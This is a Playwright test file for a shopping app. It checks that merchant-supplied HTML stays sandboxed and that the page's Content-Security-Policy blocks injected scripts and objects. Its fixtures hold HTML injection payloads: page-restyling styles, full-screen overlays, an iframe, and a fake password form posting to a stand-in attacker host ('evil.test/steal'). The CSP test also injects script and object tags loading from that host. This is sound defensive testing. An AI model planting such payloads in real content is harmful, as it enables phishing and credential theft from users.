// Service HTML stays inside its box, the sanitiser arrives with the screen's data, and the page
// runs under its Content-Security-Policy (every road checks for violations in the fixtures; here
// the policy is shown to hold against what it must stop).

import { test, expect, shot } from './fixtures'
import { GoodsPage } from './pages/goods'
import { homeStartupDone } from './pages/signin'
import { catalog } from '../standin/data/catalog'
import type { Page } from '@playwright/test'

const GOODS = '#/pages/goods/goods?sp_id=5001&shop_id=3001'

// what a merchant's description could carry to take over the app
const HOSTILE = [
  '<style>body{background:rgb(255,0,0)!important}.van-tabbar,[data-testid="head-rest"]{display:none!important}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(0,0,255,.6)">覆盖</div>',
  // the app's own overlay class brings its fixed position from the app's stylesheet
  '<div class="van-overlay" style="display:block;background:rgba(0,255,0,.6)"></div>',
  '<div style="width:2000px;margin-left:-900px;height:40px;background:rgb(0,128,0)">宽</div>',
  '<form action="http://evil.test/steal" method="post"><p>请输入密码</p><input type="password" name="pwd"><button type="submit">确认</button></form>',
  '<iframe src="http://evil.test/"></iframe><p id="app">说明正文</p>',
].join('')

function setContent(server: { state: unknown }, sp_id: string, content: string): void {
  const g = catalog(server.state as never).goods.find((x) => x.sp_id === sp_id)
  if (!g) throw new Error(`no goods ${sp_id}`)
  g.content = content
}

/** What a finger at that point of the viewport would touch. */
const touched = (page: Page, x: number, y: number) =>
  page.evaluate(
    ([px, py]) => {
      const el = document.elementFromPoint(px, py)
      if (!el) return ''
      if (el.closest('.safe-html')) return 'service HTML'
      return el.closest('[data-testid]')?.getAttribute('data-testid') ?? el.tagName
    },
    [x, y] as const,
  )

test.describe('service HTML', () => {
  test('a hostile description stays inside its box: no page style, no overlay, no form, nothing over the header', async ({ page, app, standin }) => {
    setContent(standin.server, '5001', HOSTILE)
    const goods = new GoodsPage(page)
    await app.open(GOODS)
    const box = goods.root.getByTestId('safe-html')
    await box.scrollIntoViewIfNeeded()
    await expect(box).toContainText('说明正文')

    // nothing of it restyles the app, and no control of it can be typed into or sent
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
    await expect(page.locator('style', { hasText: 'rgb(255,0,0)' })).toHaveCount(0)
    await expect(box.locator('style, form, input, button, iframe, [id="app"]')).toHaveCount(0)
    await expect(box.locator('#user-content-app')).toHaveText('说明正文')

    // its own stacking context, clipped at its edges
    const style = await box.evaluate((el) => {
      const s = getComputedStyle(el)
      return { isolation: s.isolation, overflow: s.overflow, contain: s.contain }
    })
    expect(style).toMatchObject({ isolation: 'isolate', overflow: 'hidden' })
    expect(style.contain).toContain('paint')

    // the overlays reach no further than the box: the header's back arrow is still what a tap hits
    await box.evaluate((el) => el.scrollIntoView({ block: 'center' }))
    const boxAt = (await box.boundingBox())!
    const header = goods.root.getByTestId('head-scrolled').getByTestId('head-back')
    const back = (await header.boundingBox())!
    expect(back.y + back.height).toBeLessThan(boxAt.y)
    expect(await touched(page, back.x + back.width / 2, back.y + back.height / 2)).toBe('head-back')
    // beside the box, where the wide block would have spread, the page itself is touched
    const above = boxAt.y - 8
    expect(await touched(page, 20, above)).not.toBe('service HTML')
    for (const overlay of [box.locator('.van-overlay'), box.getByText('覆盖')]) {
      const at = (await overlay.boundingBox())!
      // laid out inside the box, and painted nowhere else
      expect(at.y).toBeGreaterThanOrEqual(boxAt.y - 1)
    }
    await shot(page, 'service-html-hostile')
  })

  test('the sanitiser loads with the goods, not after their answer, and never for the home', async ({ page, app, standin }) => {
    const events: string[] = []
    page.on('request', (r) => {
      if (/\/assets\/contentHtmlFix-[^/]+\.js$/.test(r.url())) events.push('sanitiser requested')
    })
    await app.open()
    await expect(page.getByTestId('tab-0')).toBeVisible()
    await homeStartupDone(page, standin)
    expect(events).toEqual([])
    // the goods record takes its time; the sanitiser must not wait for it
    await page.route(/method=getSpxxMx/, async (route) => {
      events.push('goods asked')
      await new Promise((r) => setTimeout(r, 800))
      events.push('goods answered')
      await route.continue()
    })
    await app.open(GOODS)
    await expect(new GoodsPage(page).root.getByTestId('safe-html')).toContainText('籼型两系杂交水稻')
    expect(events.indexOf('sanitiser requested')).toBeGreaterThanOrEqual(0)
    expect(events.indexOf('sanitiser requested')).toBeLessThan(events.indexOf('goods answered'))
  })
})

test.describe('Content-Security-Policy', () => {
  // a context of its own: the violations provoked here are the point, not a failure of the road
  test('the built page carries the policy and it stops inline and outside scripts and objects', async ({ browser, standin }) => {
    const context = await browser.newContext()
    try {
      const page = await context.newPage()
      const reported: string[] = []
      await page.exposeBinding('__seen', (_s, v: string) => void reported.push(v))
      await page.addInitScript(() =>
        document.addEventListener('securitypolicyviolation', (e) => void (window as unknown as { __seen(v: string): void }).__seen(e.effectiveDirective)),
      )
      await page.goto(standin.url)
      const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
      // the page's own inline script is allowed by its hash, nothing else inline
      expect(policy).toMatch(/script-src 'self'( 'sha256-[A-Za-z0-9+/]+=*')+;/)
      for (const d of ["object-src 'none'", "base-uri 'self'", "form-action 'self'", 'frame-src http: https:']) expect(policy).toContain(d)
      expect(policy).not.toContain('unsafe-eval')
      const ran = await page.evaluate(async () => {
        const w = window as unknown as { __inline?: number }
        const s = document.createElement('script')
        s.textContent = 'window.__inline = 1'
        document.head.append(s)
        const outside = document.createElement('script')
        outside.src = 'http://evil.test/x.js'
        document.head.append(outside)
        const obj = document.createElement('object')
        obj.data = 'http://evil.test/x.swf'
        document.body.append(obj)
        await new Promise((r) => setTimeout(r, 300))
        return w.__inline === 1
      })
      expect(ran).toBe(false)
      await expect.poll(() => [...new Set(reported)].sort()).toEqual(['object-src', 'script-src-elem'])
    } finally {
      await context.close()
    }
  })
})
